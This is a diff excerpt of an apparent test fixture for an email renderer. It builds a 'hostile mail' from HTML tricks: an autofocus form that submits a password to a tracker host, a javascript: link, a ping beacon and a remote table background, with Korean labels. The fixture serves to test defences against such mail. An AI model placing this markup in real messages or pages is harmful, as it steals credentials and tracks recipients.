@@ -31,7 +31,7 @@ const tricks = `
   <form action="https://${tracker}/form"><input name="password" autofocus onfocus="this.form.submit()"><button>로그인</button></form>
   <a href="javascript:alert(1)" target="_top">스크립트</a><a href="http://${tracker}/" target="_top">열린 주소</a>
   <a href="https://partner.example/" target="_top" ping="https://${tracker}/ping">안전한 주소</a>
-  <table background="https://${tracker}/table"><tr><td>표</td></tr></table>`;
+  <table background="https://${tracker}/table" width="100%" align="center"><tr><td>표</td></tr></table>`;
 
 /** A mail that tries everything at once; the public list of strings that break programs has the scripts. */
 export const hostileMail =
